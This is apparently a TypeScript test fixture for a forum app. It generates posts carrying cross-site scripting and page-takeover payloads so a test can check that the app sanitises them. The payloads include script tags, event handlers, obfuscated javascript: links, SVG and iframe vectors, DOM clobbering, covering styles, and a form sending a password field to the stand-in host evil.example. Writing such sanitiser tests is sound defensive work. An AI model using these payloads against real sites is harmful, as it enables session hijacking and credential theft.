import { serviceOrigin } from './config';
import type { Json } from './json';

// Forum posts written to take over the app that shows them: scripts, handlers, javascript:
// addresses, SVG, style sheets, the app's own class names, covering styles, outside images.
// Each post's content ends with the text that must still show: `hostileMarker(tid)`.
// A script that does run sets `window.__hostileRan`.

type Obj = { [key: string]: Json };

const ran = 'window.__hostileRan=(window.__hostileRan||0)+1';

/** The text every hostile post keeps, so a test can see that the post itself still shows. */
export function hostileMarker(tid: number): string {
  return `正文仍在${tid}`;
}

/** The hostile pieces of mark-up, by name; `appClasses` are class names the app's style sheets use. */
export function hostileSnippets(appClasses: readonly string[]): [string, string][] {
  const outside = `${serviceOrigin('site')}/images/post-1.svg`;
  const classes = appClasses.join(' ');
  return [
    ['script', `<script>${ran}</script>`],
    ['handlers', `<img src="x.png" onerror="${ran}"><b onmouseover="${ran}" onclick="${ran}">点</b>`],
    ['javascript link', `<a href="javascript:${ran}">点我领奖</a>`],
    ['entity javascript link', `<a href="jav&#x09;ascript:${ran}">领奖</a>`],
    [
      'svg',
      `<svg width="400" height="900" onload="${ran}"><script>${ran}</script><rect width="400" height="900" fill="red"/></svg>`,
    ],
    ['math', `<math><mtext><img src=x onerror="${ran}"></mtext></math>`],
    ['iframe', `<iframe src="javascript:${ran}"></iframe><iframe srcdoc="<script>${ran}</script>"></iframe>`],
    ['object', `<object data="javascript:${ran}"></object><embed src="javascript:${ran}">`],
    [
      'form',
      `<form action="https://evil.example/"><input name="pwd" autofocus onfocus="${ran}"><button>提交</button></form>`,
    ],
    [
      'style sheet',
      '<style>*{display:none!important} body{background:red}</style><link rel="stylesheet" href="https://evil.example/s.css">',
    ],
    [
      'meta and base',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
    ],
    [
      'app classes',
      `<div class="${classes}"><span>盖住整页的文字</span><a href="https://evil.example/">外链</a></div>`,
    ],
    ['touch library overlay', '<div class="adm-mask adm-popup-body adm-center-popup-wrap">遮罩</div>'],
    [
      'covering style',
      '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.8)">固定遮罩</div>',
    ],
    [
      'covering colour span',
      '<span style="color:#ff0000;position:fixed;top:0;left:0;width:100vw;height:100vh;background:red">红</span>',
    ],
    ['negative margins', '<div style="margin-top:-2000px;transform:scale(20)">上移</div>'],
    ['ids and names', '<p id="root">root</p><img name="getElementById"><form name="cookie"></form>'],
    [
      'outside image',
      `<img src="${outside}" width="3000" height="3000" style="position:absolute;top:-500px">`,
    ],
    [
      'data image',
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${ran}'/>">`,
    ],
    ['colour tag break-out', `[color=#ff0000" onmouseover="${ran}]红[/color]`],
    ['image mark javascript', '|㊣javascript:alert(document.domain)|'],
    ['image mark data', '|㊣data:text/html,<script>alert(1)</script>|'],
  ];
}

/** One post per hostile snippet, tids from 5000 up, newest first. */
export function hostilePosts(nowS: number, appClasses: readonly string[]): Obj[] {
  return hostileSnippets(appClasses).map(([name, html], i) => {
    const tid = 5000 + i;
    return {
      name: '攻击者',
      avatar: i % 2 === 0 ? `javascript:${ran}` : 'data:image/png;base64,AAAA',
      tid,
      uid: 990000 + i,
      thumb: i % 3 === 0 ? `javascript:${ran}` : '',
      content: `帖子开头 ${html} ${hostileMarker(tid)}`,
      title: `恶意帖子：${name}`,
      ctime: nowS - 3600,
      look_num: 1,
    };
  });
}
